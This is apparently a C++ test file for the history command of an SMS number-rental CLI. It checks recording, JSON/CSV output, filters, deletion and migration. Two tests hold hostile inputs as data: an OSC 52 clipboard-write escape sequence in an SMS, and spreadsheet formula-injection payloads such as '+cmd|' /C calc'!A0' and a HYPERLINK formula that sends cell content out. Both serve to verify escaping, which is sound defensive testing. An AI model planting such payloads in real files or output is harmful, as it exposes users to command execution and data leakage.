// vorpa-cli history against vorpa-sim: every command records as the desktop does, and the rows
// come back as lines, JSON objects or CSV, filtered; --forget, --no-history, [历史] 保存=0.

#include <gtest/gtest.h>

#include <nlohmann/json.hpp>

#include <algorithm>
#include <filesystem>
#include <fstream>
#include <sstream>
#include <string>
#include <vector>

#include "history/HistorySchema.h"
#include "history/HistoryStore.h"
#include "sim/SimServer.h"
#include "tests/cli/CliProcess.h"
#include "tests/cli/CliTestSupport.h"
#include "tests/history/HistoryTestSupport.h"
#include "tests/history/MigrationTestSupport.h"
#include "tests/support/TestText.h"

namespace vorpa::testing {
namespace {

namespace fs = std::filesystem;
using Environment = std::map<std::string, std::string>;

// Each line is parsed on its own, so this relies on one object per line with line breaks inside
// values escaped. A line that is not JSON makes parse() throw, which fails the test.
std::vector<nlohmann::json> jsonRows(const std::string& out) {
    std::vector<nlohmann::json> rows;
    for (const std::string& line : lines(out)) {
        rows.push_back(nlohmann::json::parse(line));
    }
    return rows;
}

// The records of a CSV text (RFC 4180: quoted fields may hold commas, quotes and line breaks).
std::vector<std::vector<std::string>> csvRecords(const std::string& text) {
    // One record is open from the start, because fields are always added to records.back(). For
    // example, the line a,"x, ""y""" becomes the two fields a and x, "y".
    std::vector<std::vector<std::string>> records(1);
    std::string field;
    bool quoted = false;
    for (std::size_t i = 0; i < text.size(); ++i) {
        const char c = text[i];
        if (quoted) {
            // A doubled quote has to be tested before a single one, or the first of the pair would
            // end the field. The second quote of the pair is skipped by the extra step of i.
            if (c == '"' && i + 1 < text.size() && text[i + 1] == '"') {
                field += '"';
                ++i;
            } else if (c == '"') {
                quoted = false;
            } else {
                field += c;
            }
        } else if (c == '"') {
            quoted = true;
        } else if (c == ',' || c == '\n') {
            // Reached only outside quotes, so a comma or line break within a quoted field stays
            // part of its text. A field is stored only here, which is why the text must end with a
            // line break.
            records.back().push_back(std::move(field));
            // A moved-from string has unspecified content, so it is emptied before the next field
            // is built in it.
            field.clear();
            if (c == '\n') {
                records.emplace_back();
            }
        } else {
            field += c;
        }
    }
    // The final line break has already opened another record; it holds no field and is dropped. An
    // empty text therefore gives no records at all.
    if (records.back().empty()) {
        records.pop_back();
    }
    return records;
}

// Gives each test its own home folder and its own simulator in this process. The commands of one
// test share both, so a login made by one run() still holds for the next, and the history grows
// from command to command.
class CliHistoryTest : public ::testing::Test {
  protected:
    void SetUp() override {
        sim::SimOptions options;
        options.smsDelay = std::chrono::milliseconds(0);  // every SMS is there at the first ask
        sim_ = std::make_unique<sim::SimServer>(options);
        ASSERT_GT(sim_->start(), 0);
        // The child gets these variables instead of the test's own environment, so the user's real
        // history is out of reach. TZ fixes the offset that the time checks expect.
        env_ = {{"HOME", home_.path()},
                {"XDG_STATE_HOME", home_.file("state")},
                {"XDG_DATA_HOME", home_.file("data")},
                {"VORPA_SERVICE_URL", sim_->baseUrl()},
                {"TZ", "UTC"},
                {"LANG", "C.UTF-8"}};
        // Only the path is set here. The file does not exist until a test writes it.
        settings_ = home_.file("pz.ini");
    }

    // Puts --settings and its path ahead of the command, so {"history"} runs as --settings PATH
    // history. The input becomes the child's standard input, which is at its end at once when the
    // input is empty.
    CliResult run(std::vector<std::string> arguments, const std::string& input = {}) {
        arguments.insert(arguments.begin(), {"--settings", settings_});
        return runCli(arguments, env_, input);
    }
    std::string historyFile() const { return home_.file("data/vorpa-sms/history.db"); }

    // Declared first and so destroyed last, after the simulator and the other members.
    TempFolder home_;
    std::unique_ptr<sim::SimServer> sim_;
    Environment env_;
    std::string settings_;
};

// The steps build on each other: the row numbers checked below follow from the order of the
// commands, newest first.
TEST_F(CliHistoryTest, EveryCommandRecordsAndJsonGivesOneObjectPerRow) {
    ASSERT_EQ(run({"login", "vorpa"}, "vorpa123\n").exitStatus, 0);
    CliResult r = run({"rent", "--project", "1001"});
    ASSERT_EQ(r.exitStatus, 0) << r.err;
    const std::string first = lines(r.out).at(0);
    // Ends the first rental as held and keeps the same number under project 1002, which adds a row
    // of its own. That is why rows[3] and rows[4] share a number.
    ASSERT_EQ(run({"wait", "--hold", "1002"}).exitStatus, 0);
    r = run({"--json", "wait"});
    ASSERT_EQ(r.exitStatus, 0) << r.err;
    // This code belongs to the held number, so it must turn up in the hold's row and not in the
    // first rental's.
    const std::string secondCode = nlohmann::json::parse(r.out)["code"];
    r = run({"rent", "--project", "1001"});
    ASSERT_EQ(r.exitStatus, 0) << r.err;
    const std::string second = lines(r.out).at(0);
    ASSERT_EQ(run({"release"}).exitStatus, 0);
    ASSERT_EQ(run({"transfer", "--to", "vorpa2", "--amount", "1.5"}).exitStatus, 0);
    EXPECT_EQ(run({"rent", "--project", "1009"}).exitStatus, 1);  // switched off in the demo
    EXPECT_EQ(run({"balance"}).exitStatus, 0);                    // records nothing

    r = run({"history", "--json"});
    ASSERT_EQ(r.exitStatus, 0) << r.err;
    const std::vector<nlohmann::json> rows = jsonRows(r.out);
    // Nine commands give six rows: the second wait and the release complete rows that exist
    // already, and balance adds none.
    ASSERT_EQ(rows.size(), 6U) << r.out;
    EXPECT_EQ(rows[0]["kind"], "rental");
    EXPECT_EQ(rows[0]["project_id"], "1009");
    EXPECT_EQ(rows[0]["outcome"], "project_state_error");
    // A rental the service refuses still gets a row, with the refusal as its outcome and an empty
    // number.
    EXPECT_EQ(rows[0]["number"], "");
    EXPECT_EQ(rows[1]["kind"], "transfer");
    EXPECT_EQ(rows[1]["peer"], "vorpa2");
    EXPECT_EQ(rows[1]["amount"], "1.5");
    EXPECT_EQ(rows[1]["outcome"], "ok");
    EXPECT_EQ(rows[2]["number"], second);
    EXPECT_EQ(rows[2]["outcome"], "released");
    EXPECT_EQ(rows[3]["kind"], "hold");
    EXPECT_EQ(rows[3]["number"], first);
    EXPECT_EQ(rows[3]["project_id"], "1002");
    EXPECT_EQ(rows[3]["code"], secondCode);
    EXPECT_EQ(rows[3]["outcome"], "released");
    EXPECT_EQ(rows[4]["number"], first);
    EXPECT_EQ(rows[4]["outcome"], "held");
    const std::string sms = rows[4]["sms"];
    // The code is looked for right behind its label in the SMS, which shows that both fields come
    // from the same message.
    EXPECT_TRUE(sms.find("验证码" + std::string(rows[4]["code"])) != std::string::npos) << sms;
    EXPECT_EQ(rows[5]["kind"], "login");
    EXPECT_EQ(rows[5]["account"], "vorpa");
    EXPECT_EQ(rows[5]["service"], sim_->baseUrl());
    for (const nlohmann::json& row : rows) {
        EXPECT_TRUE(row["time"].get<std::string>().ends_with("+00:00")) << row;
        // The whole row is searched as text, so the password typed at login would be found in
        // whichever field it had slipped into.
        EXPECT_EQ(row.dump().find("vorpa123"), std::string::npos);
    }
    // The file holds numbers and SMS texts, so only its owner may read or write it.
    EXPECT_EQ(testing::modeOf(historyFile()), 0600);
}

TEST_F(CliHistoryTest, CsvAndLinesAndFilters) {
    ASSERT_EQ(run({"login", "vorpa"}, "vorpa123\n").exitStatus, 0);
    CliResult r = run({"rent", "--project", "1001"});
    const std::string number = lines(r.out).at(0);
    ASSERT_EQ(run({"wait"}).exitStatus, 0);
    ASSERT_EQ(run({"rent", "--project", "1002"}).exitStatus, 0);

    r = run({"history", "--csv"});
    ASSERT_EQ(r.exitStatus, 0) << r.err;
    // Splitting by lines is enough here because no field of these rows holds a line break;
    // csvRecords() is for those that do. Behind the header come the rental of 1002, the waited-for
    // rental and the login.
    const std::vector<std::string> csv = lines(r.out);
    ASSERT_EQ(csv.size(), 4U) << r.out;  // header, two rentals, the login
    // Plain UTF-8 for scripts: no byte-order mark.
    EXPECT_EQ(csv[0],
              "time,kind,account,project_id,project,price,number,code,sms,outcome,peer,"
              "amount,service");
    EXPECT_TRUE(csv[2].find("," + number + ",") != std::string::npos) << csv[2];
    // A rental keeps the service it was made at.
    EXPECT_TRUE(csv[2].ends_with(",released,,," + sim_->baseUrl())) << csv[2];

    // The plain form has no header line, so three rows are three lines, and the first rental is at
    // index 1.
    r = run({"history"});
    ASSERT_EQ(r.exitStatus, 0) << r.err;
    ASSERT_EQ(lines(r.out).size(), 3U);
    EXPECT_TRUE(lines(r.out)[1].find("\t" + number + "\t") != std::string::npos) << r.out;

    // Each filter is tried alone against the same three rows. The login has neither project nor
    // number, so it drops out of the first two.
    EXPECT_EQ(lines(run({"history", "--project", "1002"}).out).size(), 1U);
    EXPECT_EQ(lines(run({"history", "--number", number}).out).size(), 1U);
    // The first digits select by the number index too.
    EXPECT_GE(lines(run({"history", "--number", number.substr(0, 7)}).out).size(), 1U);
    EXPECT_EQ(lines(run({"history", "--limit", "1"}).out).size(), 1U);
    // The range spans all three rows; the two calls after it each use one bound that shuts every
    // row out, and then nothing is printed.
    EXPECT_EQ(lines(run({"history", "--since", "2000-01-01", "--until", "2999-12-31"}).out).size(),
              3U);
    EXPECT_TRUE(run({"history", "--since", "2999-01-01"}).out.empty());
    EXPECT_TRUE(run({"history", "--until", "2000-01-01 00:00"}).out.empty());

    // The text has the form of a date, but February 2024 has only 29 days. It must be refused as a
    // usage error that names the option, not moved to a day in March.
    r = run({"history", "--since", "2024-02-30"});
    EXPECT_EQ(r.exitStatus, 2);
    EXPECT_TRUE(r.err.find("--since") != std::string::npos) << r.err;
    // Two output forms at once, or a limit that would show nothing, are usage errors as well.
    EXPECT_EQ(run({"history", "--json", "--csv"}).exitStatus, 2);
    EXPECT_EQ(run({"history", "--limit", "0"}).exitStatus, 2);
}

TEST_F(CliHistoryTest, ServiceTextCannotActOnTheTerminal) {
    {
        // An SMS as a hostile service might send it: a clipboard-write sequence, a line break.
        auto store = HistoryStore::open(historyFile(), {.keepDays = 0});
        // The rental is recorded first, and the SMS event then carries the same number and
        // project. The store joins them into one row, as the single line of output below shows.
        HistoryEvent rental;
        rental.kind = HistoryKind::Rental;
        rental.number = "13800000001";
        rental.projectId = "1001";
        ASSERT_TRUE(store->record(rental));
        HistoryEvent sms = rental;
        sms.kind = HistoryKind::Sms;
        sms.sms = "code 1234\x1b]52;c;ZXZpbA==\x07\nnext, \"line\"";
        sms.code = "1234";
        ASSERT_TRUE(store->record(sms));
    }
    CliResult r = run({"history"});
    ASSERT_EQ(r.exitStatus, 0) << r.err;
    EXPECT_EQ(r.out.find('\x1b'), std::string::npos);
    // In the plain form the line break is escaped too, as \x0a, so that a row stays on one line
    // whatever its SMS holds.
    EXPECT_NE(r.out.find("code 1234\\x1b]52;c;ZXZpbA==\\x07\\x0anext"), std::string::npos) << r.out;
    EXPECT_EQ(lines(r.out).size(), 1U);

    r = run({"history", "--csv"});
    ASSERT_EQ(r.exitStatus, 0) << r.err;
    EXPECT_EQ(r.out.find('\x1b'), std::string::npos);
    // The line break stays inside the quoted field; quotes are doubled.
    EXPECT_NE(r.out.find(",\"code 1234\\x1b]52;c;ZXZpbA==\\x07\nnext, \"\"line\"\"\","),
              std::string::npos)
        << r.out;

    r = run({"history", "--json"});
    ASSERT_EQ(r.exitStatus, 0) << r.err;
    // JSON loses nothing: once parsed, the text is the one recorded, control characters included.
    EXPECT_EQ(jsonRows(r.out).at(0)["sms"], "code 1234\x1b]52;c;ZXZpbA==\x07\nnext, \"line\"");
}

// U+009B is a CSI to some terminals: JSON lines carry every C1 control as an escape, which any
// JSON reader turns back into the character.
TEST_F(CliHistoryTest, JsonEscapesC1Controls) {
    // The literal is split because a hex escape takes every hex digit that follows: without the
    // breaks, \x9b would run on into 31 and \xa0 into the e of end.
    const std::string sms =
        "code \xc2\x9b"
        "31m4821 \xc2\x80\xc2\x9f \xc2\xa0"
        "end";
    {
        auto store = HistoryStore::open(historyFile(), {.keepDays = 0});
        HistoryEvent rental;
        rental.kind = HistoryKind::Rental;
        rental.number = "13800000001";
        rental.projectId = "1001";
        ASSERT_TRUE(store->record(rental));
        HistoryEvent arrived = rental;
        arrived.kind = HistoryKind::Sms;
        arrived.sms = sms;
        arrived.code = "4821";
        ASSERT_TRUE(store->record(arrived));
    }
    const CliResult r = run({"history", "--json"});
    ASSERT_EQ(r.exitStatus, 0) << r.err;
    // In UTF-8 the C1 controls U+0080 to U+009F are the byte C2 followed by 80 to 9F, so these 32
    // pairs are all of them.
    for (unsigned char c = 0x80; c <= 0x9F; ++c) {
        EXPECT_EQ(r.out.find(std::string{'\xc2', static_cast<char>(c)}), std::string::npos)
            << r.out;
    }
    // U+00A0 lies just past the C1 range and must come through as its two plain bytes, which shows
    // that the escaping stops where it should.
    EXPECT_NE(r.out.find("code \\u009b31m4821 \\u0080\\u009f \xc2\xa0"
                         "end"),
              std::string::npos)
        << r.out;
    EXPECT_EQ(jsonRows(r.out).at(0)["sms"], sms);
}

// An SMS is text any sender chooses, and a hostile reply chooses the number: no CSV cell may
// start the way a spreadsheet formula does.
TEST_F(CliHistoryTest, CsvCellsNeverStartAFormula) {
    // One entry for each way a cell could start a formula: equals, plus, minus, at sign and tab.
    const std::vector<std::string> hostile = {
        "=HYPERLINK(\"http://example.invalid/?\"&A1,\"open\")",
        "+cmd|' /C calc'!A0",
        "-2+3+cmd|' /C calc'!A0",
        "@SUM(1+1)*cmd|' /C calc'!A0",
        "\t=1+1",
    };
    {
        auto store = HistoryStore::open(historyFile(), {.keepDays = 0});
        HistoryEvent rental;
        rental.kind = HistoryKind::Rental;
        rental.projectId = "1001";
        for (std::size_t i = 0; i < hostile.size(); ++i) {
            // Each SMS gets a number of its own, 13800000000 to 13800000004, so that each lands in
            // a separate row.
            rental.number = "1380000000" + std::to_string(i);
            ASSERT_TRUE(store->record(rental));
            HistoryEvent sms = rental;
            sms.kind = HistoryKind::Sms;
            sms.sms = hostile[i];
            ASSERT_TRUE(store->record(sms));
        }
        // Recorded last and without an SMS, so it is the newest row and tests the number column
        // alone.
        rental.number = "=cmd|' /C calc'!A0";
        ASSERT_TRUE(store->record(rental));
    }
    const CliResult r = run({"history", "--csv"});
    ASSERT_EQ(r.exitStatus, 0) << r.err;
    const std::vector<std::vector<std::string>> records = csvRecords(r.out);
    // The heading, five SMS rows and the row with the hostile number: seven records.
    ASSERT_EQ(records.size(), 1 + hostile.size() + 1) << r.out;
    const std::vector<std::string>& heading = records[0];
    // A name that is not in the heading gives heading.size(), and at() then throws instead of
    // reading a wrong column.
    const auto column = [&heading](const std::string& name) {
        return static_cast<std::size_t>(std::find(heading.begin(), heading.end(), name) -
                                        heading.begin());
    };
    ASSERT_EQ(heading.at(column("sms")), "sms");
    // Newest first: the hostile number, then the SMS from the last to the first.
    EXPECT_EQ(records[1].at(column("number")), "'=cmd|' /C calc'!A0") << r.out;
    for (std::size_t i = 0; i < hostile.size(); ++i) {
        // The order is reversed: hostile[0] is in records[6] and hostile[4] in records[2]. The
        // leading apostrophe is the only change to the text.
        EXPECT_EQ(records[hostile.size() + 1 - i].at(column("sms")), "'" + hostile[i]) << r.out;
    }
    // Goes over every cell, the heading included, so a column not looked at above is held to the
    // same rule.
    for (const std::vector<std::string>& record : records) {
        for (const std::string& field : record) {
            EXPECT_TRUE(field.empty() ||
                        std::string_view("=+-@\t\r\n").find(field[0]) == std::string_view::npos)
                << field;
        }
    }
}

TEST_F(CliHistoryTest, ForgetAsksUnlessYes) {
    ASSERT_EQ(run({"login", "vorpa"}, "vorpa123\n").exitStatus, 0);
    // Standard input is a pipe: no question can be asked, so nothing is deleted.
    CliResult r = run({"history", "--forget"}, "y\n");
    // The y on the pipe is not taken as an answer: the command refuses, points to --yes, and the
    // login's row is still there.
    EXPECT_EQ(r.exitStatus, 2);
    EXPECT_TRUE(r.err.find("--yes") != std::string::npos) << r.err;
    EXPECT_EQ(lines(run({"history"}).out).size(), 1U);
    // A filter together with --forget is refused, so it cannot be mistaken for deleting only the
    // matching rows.
    EXPECT_EQ(run({"history", "--forget", "--project", "1001"}).exitStatus, 2);

    r = run({"--lang", "en", "history", "--forget", "--yes"});
    EXPECT_EQ(r.exitStatus, 0) << r.err;
    EXPECT_TRUE(r.err.find("deleted") != std::string::npos) << r.err;
    EXPECT_TRUE(run({"history"}).out.empty());
}

TEST_F(CliHistoryTest, NoHistoryAndTheSettingRecordNothing) {
    ASSERT_EQ(run({"--no-history", "login", "vorpa"}, "vorpa123\n").exitStatus, 0);
    // The switch is accepted behind the command as well as in front of it. The login still holds,
    // because only the history is left out.
    ASSERT_EQ(run({"rent", "--project", "1001", "--no-history"}).exitStatus, 0);
    EXPECT_FALSE(fs::exists(historyFile()));
    // The stream is a temporary, closed at the end of this statement, so the settings are on disk
    // before the next command reads them.
    std::ofstream(settings_, std::ios::binary) << gbk("[历史]\r\n保存=0\r\n");
    ASSERT_EQ(run({"release"}).exitStatus, 0);
    EXPECT_FALSE(fs::exists(historyFile()));
    // --help says where the history would be.
    EXPECT_NE(run({"--help"})
                  .out.find("History file (every command records; off with "
                            "--no-history or [历史] 保存=0): " +
                            historyFile()),
              std::string::npos);
    // Reading an absent history is no error and makes no file.
    CliResult r = run({"history"});
    EXPECT_EQ(r.exitStatus, 0) << r.err;
    EXPECT_TRUE(r.out.empty());
    EXPECT_FALSE(fs::exists(historyFile()));
}

TEST_F(CliHistoryTest, AHistoryThatCannotBeSavedIsSaidOnceAndTheCommandSucceeds) {
    ASSERT_EQ(run({"login", "vorpa"}, "vorpa123\n").exitStatus, 0);
    // The owner keeps full access, so it is the write bit for others, not a lack of rights, that
    // keeps the history from being saved.
    fs::permissions(home_.file("data/vorpa-sms"), fs::perms::owner_all | fs::perms::others_write);
    CliResult r = run({"rent", "--project", "1001"});
    EXPECT_EQ(r.exitStatus, 0) << r.err;
    // The number still goes to standard output alone, so a script reading it notices nothing.
    EXPECT_EQ(lines(r.out).size(), 1U);
    EXPECT_EQ(std::count(r.err.begin(), r.err.end(), '\n'), 2) << r.err;  // the reason, once
    EXPECT_TRUE(r.err.find("历史记录无法保存") != std::string::npos) << r.err;
    EXPECT_TRUE(r.err.find("历史记录未能保存") != std::string::npos) << r.err;
}

TEST_F(CliHistoryTest, AnOlderHistoryIsBroughtForwardBeforeTheCommandRecords) {
    // Logs in without recording, so that no history file is there yet when the older one is built
    // in its place.
    ASSERT_EQ(run({"--no-history", "login", "vorpa"}, "vorpa123\n").exitStatus, 0);
    ASSERT_EQ(makeLargeSecondLayout(historyFile(),
                                    std::string(VORPA_HISTORY_FIXTURES) + "/history-v2.sql"),
              "");
    // The generated rows are years old: kept.
    std::ofstream(settings_, std::ios::binary) << gbk("[历史]\r\n保留天数=0\r\n");
    CliResult r = run({"rent", "--project", "1001"});
    ASSERT_EQ(r.exitStatus, 0) << r.err;
    ASSERT_EQ(lines(r.out).size(), 1U);
    // The rent has to do both jobs in one run: bring the layout up to the current version, then
    // add its own row.
    EXPECT_EQ(queryText(historyFile(), "PRAGMA user_version"),
              std::to_string(history_schema::kCurrentVersion));
    EXPECT_EQ(
        queryText(historyFile(), "SELECT count(*) FROM entries WHERE kind = 2 AND number = '" +
                                     lines(r.out)[0] + "'"),
        "1");
    // The exact total shows that no old row was lost or doubled on the way and that the rental
    // added just one.
    EXPECT_EQ(queryText(historyFile(), "SELECT count(*) FROM entries"),
              std::to_string(kFixtureRows + kGeneratedRows + 1));
    // Standard error is no terminal here: no progress line, and nothing else to say.
    EXPECT_EQ(r.err.find("升级"), std::string::npos) << r.err;
}

}  // namespace
}  // namespace vorpa::testing
